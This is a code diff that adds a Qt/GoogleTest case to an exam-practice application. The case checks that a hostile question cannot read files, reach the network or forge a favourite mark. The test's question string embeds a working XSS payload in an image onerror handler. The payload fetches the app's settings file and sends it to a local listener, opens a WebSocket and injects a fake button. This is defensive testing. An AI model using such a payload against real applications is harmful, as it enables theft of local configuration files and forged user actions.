@@ -29,6 +29,8 @@
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QTableWidget>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTest>
 #include <QToolButton>
 #include <QTreeWidget>
@@ -447,4 +449,46 @@ TEST_F(App, ModalWindowsBlockTheWindowsBehindThemAndEnterSearchesOnce) {
         hooks().dialogs.mid(dialogs).count(QString("0:您输入的查询条件不符合,请重新输入，必须大于2个字！")),
         1)
         << hooks().dialogs.mid(dialogs).join(';');
+}
+
+// A bank anyone can build with a question whose picture's error handler tries to send the
+// settings file to a local listener and to forge a favourite: the practice page shows the
+// question, its own buttons work, and nothing of the rest happens.
+TEST_F(App, AHostileQuestionCannotReadFilesReachOutOrForgeMarks) {
+    QTcpServer listener;
+    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost, 0));
+    int connections = 0;
+    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+        while (QTcpSocket *s = listener.nextPendingConnection()) {
+            ++connections;
+            s->deleteLater();
+        }
+    });
+    const QString port = QString::number(listener.serverPort());
+    const QString hostile =
+        QStringLiteral(
+            "q 高血压的诊断标准是<img src=\"nowhere.png\" onerror=\"var b=document.createElement('input');"
+            "b.id='scbt_99999';b.value='收藏本题';document.body.appendChild(b);"
+            "location.assign('http://ctfk99999');new WebSocket('ws://127.0.0.1:%1/');"
+            "fetch('Quelvo.ini').then(function(r){return r.text();}).then(function(t){"
+            "new Image().src='http://127.0.0.1:%1/?'+encodeURIComponent(t);});"
+            "document.title='ran';\"/>")
+            .arg(port);
+    RunOptions o;
+    o.source = testsupport::tinySource().replace(QStringLiteral("q 高血压的诊断标准是"), hostile);
+    startApp(o);
+    main = Frm_Main;
+    click(main->Img_KaoSTK);
+    TFrm_Problem *practice = openedBy<TFrm_Problem>([&] { main->questionBankPanel()->CRDBGrid1DblClick(); });
+    ASSERT_TRUE(practice);
+    ASSERT_TRUE(waitFor([&] { return practice->wb1->evaluate("document.title").toString() == "ran"; }));
+    QElapsedTimer t;
+    t.start();
+    waitFor([&] { return t.elapsed() > 1500; });
+    EXPECT_EQ(connections, 0);
+    EXPECT_EQ(count("select count(*) from tbl_collect"), 0);
+    // The question's own button still collects it.
+    const QString id = firstQuestionId(practice->wb1);
+    collectToggle(practice->wb1, id, "hostile page");
+    EXPECT_EQ(count("select count(*) from tbl_collect"), 1);
 }
